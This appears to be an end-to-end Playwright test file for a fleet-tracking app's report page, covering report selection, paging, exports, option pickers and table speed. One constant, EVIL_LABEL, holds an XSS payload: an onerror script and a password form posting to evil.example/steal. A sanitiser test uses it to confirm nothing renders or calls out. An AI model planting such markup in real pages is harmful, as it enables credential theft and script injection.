import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { RecordedRequest } from "../test/fake-service/control";
import { byTestId, openApp, openSignedIn, shot, signIn, type AppSession } from "./harness";

async function openReportPage(page: Page): Promise<void> {
  await byTestId(page, "open-drawer").last().click();
  await byTestId(page, "menu-report").click();
  await byTestId(page, "report-selector").waitFor();
}

const rowNames = (page: Page) =>
  page
    .locator('[data-testid="report-type-row"]')
    .evaluateAll((rows) =>
      rows.map((r) => r.querySelector(".MuiListItemText-primary")?.textContent ?? ""),
    );

const reportRow = (page: Page, id: string) => page.locator(`[data-report-id="${id}"]`);

async function chooseReport(page: Page, id: string, name: string): Promise<void> {
  await reportRow(page, id).locator(".MuiListItemButton-root").click();
  await byTestId(page, "report-selector").waitFor({ state: "detached" });
  await expect.poll(() => byTestId(page, "report-current").textContent()).toBe(name);
}

async function notice(page: Page): Promise<string> {
  const dialog = byTestId(page, "report-notice");
  await dialog.waitFor();
  const text = (await dialog.textContent()) ?? "";
  await page.getByRole("button", { name: "OK" }).click();
  await dialog.waitFor({ state: "detached" });
  return text;
}

/** Picks a day on the date wheels (year, then month, then day) and confirms. */
async function pickDay(page: Page, day: Date): Promise<void> {
  await byTestId(page, "date-picker-sheet").waitFor();
  for (const id of [
    `wheel-year-${day.getFullYear()}`,
    `wheel-month-${day.getMonth() + 1}`,
    `wheel-day-${day.getDate()}`,
  ]) {
    await byTestId(page, id).click();
    await page.locator(`[data-testid="${id}"][aria-selected="true"]`).waitFor();
  }
  await page.getByRole("button", { name: "Done", exact: true }).click();
  await byTestId(page, "date-picker-sheet").waitFor({ state: "detached" });
}

async function pickTimeOfDay(page: Page, hour: number): Promise<void> {
  await byTestId(page, "time-picker-sheet").waitFor();
  for (const id of [`wheel-hour-${hour}`, "wheel-minute-0", "wheel-second-0"]) {
    await byTestId(page, id).click();
    await page.locator(`[data-testid="${id}"][aria-selected="true"]`).waitFor();
  }
  await page.getByRole("button", { name: "Done", exact: true }).click();
  await byTestId(page, "time-picker-sheet").waitFor({ state: "detached" });
}

const daysAgo = (n: number) => {
  const d = new Date();
  d.setDate(d.getDate() - n);
  return d;
};

function generated(app: AppSession): Record<string, unknown>[] {
  return app.service
    .requests()
    .filter(
      (r: RecordedRequest) =>
        typeof (r.variables as { apiMethod?: unknown } | null)?.apiMethod === "string" &&
        String((r.variables as { apiMethod: string }).apiMethod).startsWith("report/generate/"),
    )
    .map((r) => (r.variables as { postData: Record<string, unknown> }).postData);
}

function apiMethods(app: AppSession): string[] {
  return app.service
    .requests()
    .map((r) => (r.variables as { apiMethod?: unknown } | null)?.apiMethod)
    .filter((m): m is string => typeof m === "string");
}

describe("the report page", () => {
  let app: AppSession;
  let page: Page;
  beforeAll(async () => {
    app = await openSignedIn();
    page = app.page;
  });
  afterAll(async () => {
    await app?.close();
  });

  it("lists the reports it can fill in, searches them and keeps a starred one first", async () => {
    app.service.fail({ match: "LoadReports", message: "Reports are down" });
    await openReportPage(page);
    await byTestId(page, "report-selector-error").waitFor();
    expect(await byTestId(page, "report-selector-error").textContent()).toContain(
      "Reports are down",
    );
    await byTestId(page, "report-selector-retry").click();
    await page.locator('[data-testid="report-type-row"]').first().waitFor();
    const all = await rowNames(page);
    expect(all).toContain("Trip Summary");
    expect(all).not.toContain("Driver Log");
    expect(all).not.toContain("Custom Rows");
    expect(await reportRow(page, "custom.trip.7").textContent()).toContain(
      "Based on: Trip Summary",
    );
    expect(await reportRow(page, "custom.fleet_overview.12").textContent()).toContain(
      "Based on: Fleet Overview",
    );
    expect(await reportRow(page, "fleet_overview").textContent()).toContain("Master Report");

    await byTestId(page, "report-selector-search-toggle").click();
    await byTestId(page, "report-selector-search").fill("TRIP");
    await expect.poll(() => rowNames(page)).toEqual(["Night Shift Trips", "Trip Summary"]);
    await byTestId(page, "report-selector-search-toggle").click();
    await expect.poll(() => rowNames(page)).toEqual(all);

    await reportRow(page, "trip").getByTestId("report-type-star").click();
    await expect.poll(async () => (await rowNames(page))[0]).toBe("Trip Summary");
    await page.getByLabel("Back").click();
    await byTestId(page, "report-selector").waitFor({ state: "detached" });
    expect(await byTestId(page, "report-current").textContent()).toBe("Tap to select a report");
    expect(await byTestId(page, "report-form").count()).toBe(0);

    // A new opening loads the list again, favourites first.
    await byTestId(page, "report-current").click();
    await byTestId(page, "report-selector").waitFor();
    await expect.poll(async () => (await rowNames(page))[0]).toBe("Trip Summary");
    await chooseReport(page, "trip", "Trip Summary");
  });

  it("names what is missing in a Notice dialog before it sends anything", async () => {
    const before = generated(app).length;
    await byTestId(page, "report-generate").click();
    expect(await notice(page)).toContain("Please select the start and end date");

    await byTestId(page, "report-option-devices").click();
    await byTestId(page, "device-selector").waitFor();
    const box = byTestId(page, "device-selector-select-all");
    await page.locator('[data-testid="device-row"]').first().waitFor();
    while ((await box.getAttribute("data-state")) !== "false") await box.locator("input").click();
    await byTestId(page, "device-selector-close").click();
    await expect
      .poll(() => byTestId(page, "report-option-devices-text").textContent())
      .toBe("No Device Selected");
    await byTestId(page, "report-download").click();
    expect(await notice(page)).toContain("Please select at least one device");
    expect(generated(app).length).toBe(before);
  });

  it("generates the chosen devices and dates, pages with the token and switches tabs", async () => {
    await byTestId(page, "report-option-devices").click();
    const rows = page.locator('[data-testid="device-row"]');
    await rows.first().waitFor();
    const ids = [
      await rows.nth(0).getAttribute("data-device-id"),
      await rows.nth(1).getAttribute("data-device-id"),
    ];
    await rows.nth(0).click();
    await rows.nth(1).click();
    await page.goBack();
    await byTestId(page, "device-selector").waitFor({ state: "detached" });

    await byTestId(page, "report-option-date_time_range-start").click();
    await pickDay(page, daysAgo(6));
    await pickTimeOfDay(page, 0);
    await byTestId(page, "report-option-date_time_range-end").click();
    await pickDay(page, new Date());
    await pickTimeOfDay(page, 0);
    const start = daysAgo(6);
    expect(await byTestId(page, "report-option-date_time_range-start-text").textContent()).toMatch(
      new RegExp(`^${start.getDate()} \\w{3} ${start.getFullYear()} 00:00:00$`),
    );

    // A double tap opens one result page.
    await byTestId(page, "report-generate").dblclick();
    await byTestId(page, "report-result-page").waitFor();
    const header = byTestId(page, "report-result-header");
    await header.waitFor();
    const first = generated(app).at(-1)!;
    expect(first).toMatchObject({
      devices: ids,
      selected: ids[0],
      page: 1,
      perpage: 10,
      flatten: 1,
    });
    expect(first.token).toBeUndefined();
    expect(await header.textContent()).toMatch(/^Result found: \d+ records$/);
    expect(await byTestId(page, "report-result-page").count()).toBe(1);
    expect(generated(app).length).toBe(1);
    await shot(page, "report-result");

    await page.getByLabel("Go to next page").click();
    await expect.poll(() => generated(app).length).toBeGreaterThan(1);
    await header.waitFor();
    const second = generated(app).at(-1)!;
    expect(second).toMatchObject({ page: 2, perpage: 10 });
    expect(typeof second.token).toBe("string");

    await byTestId(page, "report-pagination").locator('[role="combobox"]').click();
    await page.getByRole("option", { name: "100" }).click();
    await expect.poll(() => generated(app).at(-1)!.perpage).toBe(100);
    expect(generated(app).at(-1)).toMatchObject({ page: 1, token: second.token });
    await header.waitFor();

    await byTestId(page, `report-tab-${ids[1]}`).click();
    await expect.poll(() => generated(app).at(-1)!.selected).toBe(ids[1]);
    expect(generated(app).at(-1)!.token).toBeUndefined();
    await header.waitFor();
    // The form's device row redraws under this page at every answer: paging stays on the tab.
    const sentBefore = generated(app).length;
    await byTestId(page, "report-pagination").locator('[role="combobox"]').click();
    await page.getByRole("option", { name: "10", exact: true }).click();
    await expect.poll(() => generated(app).length).toBe(sentBefore + 1);
    expect(generated(app).at(-1)).toMatchObject({ page: 1, perpage: 10, selected: ids[1] });
    await header.waitFor();

    // The tabs read as the device names are written, the chosen one marked in either theme.
    const tab = byTestId(page, `report-tab-${ids[1]}`);
    expect(await tab.evaluate((n) => (n as HTMLElement).innerText)).toBe(await tab.textContent());
    for (const scheme of ["light", "dark"] as const) {
      await page.emulateMedia({ colorScheme: scheme });
      await expect
        .poll(() =>
          byTestId(page, "report-result-tabs").evaluate((tabs) => {
            const bar = getComputedStyle(tabs.closest("header")!).backgroundColor;
            const mark = getComputedStyle(tabs.querySelector(".MuiTabs-indicator")!);
            return [mark.backgroundColor !== bar, mark.backgroundColor];
          }),
        )
        .toEqual([true, "rgb(255, 255, 255)"]);
    }
    await page.emulateMedia({ colorScheme: "light" });
  });

  it("downloads from the result page and opens the files screen on the new export", async () => {
    const exported = page.waitForResponse(
      (r) =>
        r.url().includes("/graphql") && (r.request().postData() ?? "").includes("report/export/"),
    );
    await byTestId(page, "report-result-download").click();
    const answer = (await (await exported).json()) as {
      data: { reports: { result: { request_id: string } } };
    };
    const requestId = answer.data.reports.result.request_id;
    await byTestId(page, "page-report-files").waitFor();
    await byTestId(page, `report-file-${requestId}`).waitFor();
    expect(apiMethods(app)).toContain("api_reports/trigger_generate");
    await page.getByLabel("Back").last().click();
    await byTestId(page, "page-report-files").waitFor({ state: "detached" });
    await page.getByLabel("Back").last().click();
    await byTestId(page, "report-result-page").waitFor({ state: "detached" });
  });

  it("shows Loading... while the form's export runs and ignores taps, then the files screen", async () => {
    const exports = () => apiMethods(app).filter((m) => m.startsWith("report/export/")).length;
    const before = exports();
    app.service.delay({ match: "ExportReports", ms: 1500 });
    await byTestId(page, "report-download").click();
    await expect.poll(() => byTestId(page, "report-download").textContent()).toBe("Loading...");
    await byTestId(page, "report-download").click();
    await byTestId(page, "page-report-files").waitFor();
    app.service.delay({ match: "ExportReports", ms: 0 });
    expect(exports()).toBe(before + 1);
    await page.getByLabel("Back").last().click();
    await byTestId(page, "page-report-files").waitFor({ state: "detached" });
    expect(await byTestId(page, "report-download").textContent()).toBe("DOWNLOAD");
  });

  it("says so when the export is refused, and stays on the form", async () => {
    app.service.fail({ match: "ExportReports", message: "Export refused" });
    await byTestId(page, "report-download").click();
    await page.getByText("The report could not be exported. Please try again.").waitFor();
    expect(await byTestId(page, "page-report-files").count()).toBe(0);
  });

  it("shows the error text when a generation fails", async () => {
    app.service.fail({ match: "LoadReports", message: "Generation failed" });
    await byTestId(page, "report-generate").click();
    await byTestId(page, "report-result-error").waitFor();
    expect(await byTestId(page, "report-result-error").textContent()).toBe(
      "Unkown error, please try again later",
    );
    await page.getByLabel("Back").last().click();
    await byTestId(page, "report-result-page").waitFor({ state: "detached" });
  });

  it("opens no files screen over the map when the report page was left during an export", async () => {
    const triggers = () => apiMethods(app).filter((m) => m === "api_reports/trigger_generate");
    const before = triggers().length;
    app.service.delay({ match: "ExportReports", ms: 1000 });
    await byTestId(page, "report-download").click();
    await byTestId(page, "open-drawer").last().click();
    await byTestId(page, "menu-map").click();
    await byTestId(page, "page-report").waitFor({ state: "detached" });
    // The export still goes through; only the screen it would have opened stays shut.
    await expect.poll(() => triggers().length).toBe(before + 1);
    await page.waitForTimeout(500);
    app.service.delay({ match: "ExportReports", ms: 0 });
    expect(await byTestId(page, "page-report-files").count()).toBe(0);
    expect(await byTestId(page, "page-map").count()).toBe(1);
  });
});

// A label from the service with markup, a script, and elements that collect, call out or leave.
const EVIL_LABEL =
  `Mark <b>late</b> trips<img src="x" onerror="window.__labelScriptRan = true">` +
  `<form action="https://evil.example/steal"><input type="password" name="password"></form>` +
  `<img src="https://evil.example/pixel.png"><iframe src="https://evil.example/"></iframe>` +
  `<style>body{display:none}</style><a href="https://evil.example/">here</a>`;

describe("the report form's option views and the result table's speed", () => {
  let app: AppSession;
  let page: Page;
  let bigPages = false;
  const calledOut: string[] = [];
  beforeAll(async () => {
    app = await openApp();
    page = app.page;
    page.on("request", (r) => {
      if (r.url().includes("evil.example")) calledOut.push(r.url());
    });
    await page.route("**/graphql**", async (route) => {
      const body = route.request().postData() ?? "";
      const modules = body.includes("api_reports/load_report_modules");
      const big = bigPages && body.includes("report/generate/trip");
      if (!modules && !big) return route.continue();
      const response = await route.fetch();
      const json = (await response.json()) as { data: { reports: Record<string, unknown> } };
      if (modules) {
        // A label from the service that carries markup and a script.
        const list = json.data.reports.data as { key: string; adv_options: unknown[] }[];
        list
          .find((r) => r.key === "trip")!
          .adv_options.unshift({ name: "late", type: "checkbox", label: EVIL_LABEL, value: true });
      } else {
        const sent = (JSON.parse(body) as { variables: { postData: { page: number } } }).variables;
        json.data.reports.result = bigResult(sent.postData.page);
      }
      await route.fulfill({ response, json });
    });
    await signIn(page);
    await openReportPage(page);
  });
  afterAll(async () => {
    await app?.close();
  });

  it("shows and sends the days and working time defaults, and keeps the time when both pickers are cancelled", async () => {
    await chooseReport(page, "working_hours", "Working Hours");
    const days = byTestId(page, "report-option-work_days");
    expect(await days.getAttribute("data-mask")).toBe("31");
    const ticked = await days
      .locator('[aria-pressed="true"]')
      .evaluateAll((n) => n.map((e) => e.textContent));
    expect(ticked).toEqual(["Mon", "Tue", "Wed", "Thu", "Fri"]);
    await byTestId(page, "day-Sat").click();
    await byTestId(page, "day-Mon").click();
    expect(await days.getAttribute("data-mask")).toBe("62");

    const time = byTestId(page, "report-option-work_time-text");
    expect(await time.textContent()).toBe("08:00:00 - 17:00:00");
    await byTestId(page, "report-option-work_time").click();
    await byTestId(page, "time-picker-sheet").waitFor();
    await page.getByRole("button", { name: "Cancel", exact: true }).click();
    // The end is asked for even when the start was cancelled.
    await byTestId(page, "time-picker-sheet").waitFor();
    await page.getByRole("button", { name: "Cancel", exact: true }).click();
    await byTestId(page, "time-picker-sheet").waitFor({ state: "detached" });
    expect(await time.textContent()).toBe("08:00:00 - 17:00:00");

    await byTestId(page, "report-option-date_range-start").click();
    await pickDay(page, daysAgo(3));
    await byTestId(page, "report-option-date_range-end").click();
    await pickDay(page, daysAgo(1));
    await byTestId(page, "report-generate").click();
    await byTestId(page, "report-result-page").waitFor();
    await expect.poll(() => generated(app).length).toBe(1);
    const iso = (d: Date) =>
      `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, "0")}-${String(d.getDate()).padStart(2, "0")}`;
    expect(generated(app)[0]).toMatchObject({
      work_days: 62,
      work_time: { start: "08:00:00", end: "17:00:00" },
      date_range: { start: iso(daysAgo(3)), end: iso(daysAgo(1)) },
    });
    await page.getByLabel("Back").last().click();
    await byTestId(page, "report-result-page").waitFor({ state: "detached" });
  });

  it("keeps the geofence choice when its picker is left by the system back", async () => {
    await byTestId(page, "report-current").click();
    await chooseReport(page, "geofence_visit", "Geofence Visits");
    // The date range chosen for the last report carries over and shows.
    expect(await byTestId(page, "report-option-date_range-end-text").textContent()).not.toBe(
      "Pick a date",
    );
    const text = byTestId(page, "report-option-geofences-text");
    expect(await text.textContent()).toBe("No geofence selected");
    await byTestId(page, "report-option-geofences").click();
    await byTestId(page, "geofence-all").locator("input").click();
    await byTestId(page, "picker-leading").click();
    await byTestId(page, "geofence-selector").waitFor({ state: "detached" });
    const chosen = await text.textContent();
    expect(chosen).toMatch(/^\d+ selected$/);
    await byTestId(page, "report-option-geofences").click();
    await byTestId(page, "geofence-all").waitFor();
    await expect.poll(() => byTestId(page, "geofence-all").getAttribute("data-state")).toBe("true");
    await page.goBack();
    await byTestId(page, "geofence-selector").waitFor({ state: "detached" });
    expect(await text.textContent()).toBe(chosen);
  });

  it("stores two event codes, keeps them on back, and hides what the form skips", async () => {
    await byTestId(page, "report-current").click();
    await chooseReport(page, "event", "Events");
    await byTestId(page, "report-advanced").getByText("Advance Options").click();
    expect(await page.getByText("Show graph").count()).toBe(0);
    expect(await byTestId(page, "report-input-title").inputValue()).toBe("Event Log");
    const text = byTestId(page, "report-option-event_codes-text");
    expect(await text.textContent()).toBe("No event selected");
    await byTestId(page, "report-option-event_codes").click();
    const codes = page.locator('[data-testid^="event-code-"][data-selected]');
    await codes.first().waitFor();
    await codes.nth(0).click();
    await codes.nth(1).click();
    await byTestId(page, "picker-leading").click();
    await byTestId(page, "event-code-selector").waitFor({ state: "detached" });
    expect(await text.textContent()).toBe("2 selected");
    await byTestId(page, "report-option-event_codes").click();
    await codes.first().waitFor();
    await codes.nth(2).click();
    await page.goBack();
    await byTestId(page, "event-code-selector").waitFor({ state: "detached" });
    expect(await text.textContent()).toBe("2 selected");
  });

  it("keeps the stored number for 12,5, renders a label's text formatting only", async () => {
    await byTestId(page, "report-current").click();
    await chooseReport(page, "trip", "Trip Summary");
    await byTestId(page, "report-advanced").getByText("Advance Options").click();
    const late = byTestId(page, "report-input-late");
    expect(await late.locator("b").textContent()).toBe("late");
    expect(
      await late.locator("img, form, input:not([type=checkbox]), iframe, style, a").count(),
    ).toBe(0);
    expect(await late.textContent()).toContain("Mark late trips");
    expect(calledOut).toEqual([]);
    expect(
      await page.evaluate(() => (window as { __labelScriptRan?: boolean }).__labelScriptRan),
    ).toBe(undefined);
    expect(await page.getByText("Show map preview").count()).toBe(0);

    const minutes = byTestId(page, "report-input-min_duration");
    expect(await minutes.inputValue()).toBe("2.0");
    await minutes.fill("12.5");
    await minutes.fill("12,5");
    await byTestId(page, "report-option-date_time_range-start").click();
    await pickDay(page, daysAgo(2));
    await pickTimeOfDay(page, 0);
    await byTestId(page, "report-option-date_time_range-end").click();
    await pickDay(page, daysAgo(1));
    await pickTimeOfDay(page, 0);
    await byTestId(page, "report-generate").click();
    await byTestId(page, "report-result-page").waitFor();
    await expect.poll(() => generated(app).at(-1)?.min_duration).toBe(12.5);
    await byTestId(page, "report-result-header").waitFor();
    await page.getByLabel("Back").last().click();
    await byTestId(page, "report-result-page").waitFor({ state: "detached" });
  });

  it("draws a page of 500 rows by 20 columns quickly, and the next one too", async () => {
    bigPages = true;
    const cdp = await page.context().newCDPSession(page);
    await cdp.send("Performance.enable");
    const scriptSeconds = async () => {
      const { metrics } = await cdp.send("Performance.getMetrics");
      return metrics.find((m) => m.name === "ScriptDuration")?.value ?? 0;
    };
    const rows = page.locator('[data-testid="report-result-table"] tbody tr');
    const measure = async (action: () => Promise<void>, firstCell: string) => {
      const before = await scriptSeconds();
      await action();
      // A cheap check: the test's own element queries would count as page script too.
      await page.waitForFunction(
        (text) => document.querySelector("tbody td")?.textContent === text,
        firstCell,
      );
      return Math.round(((await scriptSeconds()) - before) * 1000);
    };
    // Clicked from the page itself: the test driver's own checks would count as page script.
    const click = (selector: string) => async () =>
      page.evaluate((s) => document.querySelector<HTMLElement>(s)!.click(), selector);
    const first = await measure(click('[data-testid="report-generate"]'), "r1c0");
    expect(await rows.count()).toBe(500);
    const next = await measure(click('[aria-label="Go to next page"]'), "r501c0");
    expect(await rows.count()).toBe(500);
    console.log(`report result page of 500×20: first ${first} ms of script, next page ${next} ms`);
    // Loose bounds: the machine is shared; the figures above are what to read.
    expect(first).toBeLessThan(2000);
    expect(next).toBeLessThan(2000);
    bigPages = false;
  });
});

function bigResult(page: number) {
  const columns = Array.from({ length: 20 }, (_, c) => ({ key: `c${c}`, title: `Column ${c}` }));
  const data = Array.from({ length: 500 }, (_, i) => {
    const n = (page - 1) * 500 + i + 1;
    return Object.fromEntries(columns.map((c, j) => [c.key, j === 0 ? `r${n}c0` : n * j]));
  });
  return { data, columns, total: 1500, request: { page, perpage: 500 }, token: "big" };
}
